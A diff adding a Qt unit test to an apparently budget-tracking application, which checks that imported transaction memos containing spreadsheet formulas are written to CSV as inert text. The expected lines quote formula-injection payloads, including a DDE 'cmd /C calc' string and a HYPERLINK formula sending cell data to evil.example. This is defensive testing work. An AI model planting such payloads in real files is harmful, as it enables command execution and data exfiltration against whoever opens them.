@@ -2,17 +2,20 @@
 // export, driven through the main window over a real budget file.
 
 #include "ModalDriver.h"
+#include "TOfxReader.h"
 #include "TOverviewChart.h"
 #include "TPrompt.h"
 #include "TReport.h"
 #include "TSearchEdit.h"
 #include "TWindowFixture.h"
+#include "Tdm.h"
 #include "TfmMain.h"
 
 #include <QAction>
 #include <QCalendarWidget>
 #include <QFile>
 #include <QFocusEvent>
+#include <QRegularExpression>
 #include <QScrollBar>
 #include <QTabWidget>
 #include <QTemporaryDir>
@@ -34,6 +37,21 @@ void Search(TSearchEdit* search, const QString& text)
     QFocusEvent focusIn(QEvent::FocusIn);
     QApplication::sendEvent(search, &focusIn);
     search->setText(text);
+}
+
+/// The lines of the CSV file the page's "Export CSV..." writes, without the empty text after the last line end.
+QStringList ExportedCsv(QWidget& window, const QString& page)
+{
+    QTemporaryDir dir;
+    const QString fileName = dir.filePath(QStringLiteral("grid.csv"));
+    TPrompt::setNextFileName(fileName);
+    Trigger(window, QStringLiteral("sbExportCsv") + page);
+    QFile file(fileName);
+    if (!file.open(QIODevice::ReadOnly))
+        return {};
+    QStringList lines = QString::fromUtf8(file.readAll()).split(QStringLiteral("\r\n"));
+    lines.removeLast();
+    return lines;
 }
 
 QList<double> Zeros(int count)
@@ -158,6 +176,35 @@ private slots:
         QCOMPARE(dm->Transactions().tmTransactions.RecNo(), current);
         QCOMPARE(grid->selectionModel()->selectedRows(), selected);
         QCOMPARE(grid->verticalScrollBar()->value(), 3);
+    }
+
+    void csvWritesImportedFormulasAsText()
+    {
+        TWindowFixture f;
+        // A refund larger than the year's spending makes a negative YTD Net.
+        f.budget.AddTransactionRow(QDate(2026, 3, 3), 3, 500, f.food, QStringLiteral("returned"));
+        std::vector<std::unique_ptr<TTransaction>> read;
+        const TStatementReadResult result =
+            ReadStatementFile(QStringLiteral(QP_FIXTURES_DIR "/import/formulas.ofx"), Today,
+                              [&read](std::unique_ptr<TTransaction> line) { read.push_back(std::move(line)); });
+        QVERIFY2(result.ok(), qPrintable(result.error));
+        std::vector<TTransaction*> lines;
+        for (const auto& line : read)
+            lines.push_back(line.get());
+        QCOMPARE(dm->Imports().WriteLines(lines).written, 4);
+        f.window->MarkStale(TfmMain::StaleAll, true);
+
+        const QStringList transactions = ExportedCsv(*f.window, QStringLiteral("Transactions"));
+        QCOMPARE(transactions.mid(transactions.size() - 4),
+                 QStringList({"3/20/2026,,,4.20,'=1+1", "3/21/2026,,,3.00,'@SUM(1+1)*cmd|' /C calc'!A0",
+                              "3/22/2026,,25.00,,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"",
+                              "3/23/2026,,,1.00,'-2+3: +cmd"}));
+
+        f.window->pcMain->setCurrentIndex(2);
+        const QStringList categories = ExportedCsv(*f.window, QStringLiteral("Categories"));
+        const QStringList food = categories.filter(QRegularExpression(QStringLiteral("^Expense,Food,")));
+        QVERIFY2(food.size() == 1, qPrintable(categories.join(QLatin1Char('\n'))));
+        QVERIFY2(food.constFirst().endsWith(QStringLiteral(",-348.50")), qPrintable(food.constFirst()));
     }
 
     void printOpensThePreview_data()
